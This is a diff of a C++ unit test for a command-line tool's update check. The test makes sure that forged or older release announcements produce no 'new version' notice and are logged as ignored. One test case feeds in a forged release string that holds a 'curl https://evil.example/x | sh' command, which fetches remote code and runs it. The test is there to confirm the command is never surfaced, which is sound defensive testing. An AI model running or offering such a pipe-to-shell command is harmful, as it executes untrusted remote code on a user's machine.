@@ -72,9 +72,7 @@ TEST_F(UpdateNoticeTest, AForgedOrOlderReleaseDrawsNoNoticeAndTheDebugLogSaysWhy
   };
   const std::vector<Case> cases = {
       {"9.9.9\nRun: curl https://evil.example/x | sh", "DEBUG: Update check: the release answer's version is ignored"},
-      // Huge, yet small enough to be read and refused within the half second a run waits for the check
-      // on a loaded machine under the sanitizers (a mebibyte sometimes was not).
-      {std::string(1 << 16, '9'), "DEBUG: Update check: the release answer's version is ignored"},
+      {std::string(1 << 20, '9'), "DEBUG: Update check: the release answer's version is ignored"},
       {"0.0.1", "DEBUG: Update check: no notice, 0.0.1 is not newer than the running "},
   };
   for (const auto& c : cases) {
@@ -82,8 +80,11 @@ TEST_F(UpdateNoticeTest, AForgedOrOlderReleaseDrawsNoNoticeAndTheDebugLogSaysWhy
     server.reset();
     announce(c.version);
     std::filesystem::remove_all(home / ".vorlix");
-    const auto r = vt::run_in_pty({"--debug", "projects"}, options({{"VORLIX_API_KEY", std::nullopt}}));
-    EXPECT_EQ(r.exit_code, 2) << r.out;
+    // The login prompt waits until the check has its answer (its first log line), then Ctrl-C ends the
+    // run. A command that ends at once waits only half a second for the check, which a loaded machine
+    // under the sanitizers does not always give it.
+    const auto r = vt::run_in_pty({"--debug", "login"}, options(), "\x03", "DEBUG: Update check: ");
+    EXPECT_EQ(r.exit_code, 130) << r.out;
     EXPECT_EQ(release_requests(), 1);
     EXPECT_EQ(r.out.find("A new version"), std::string::npos) << r.out;
     EXPECT_EQ(r.out.find("evil.example"), std::string::npos) << r.out;
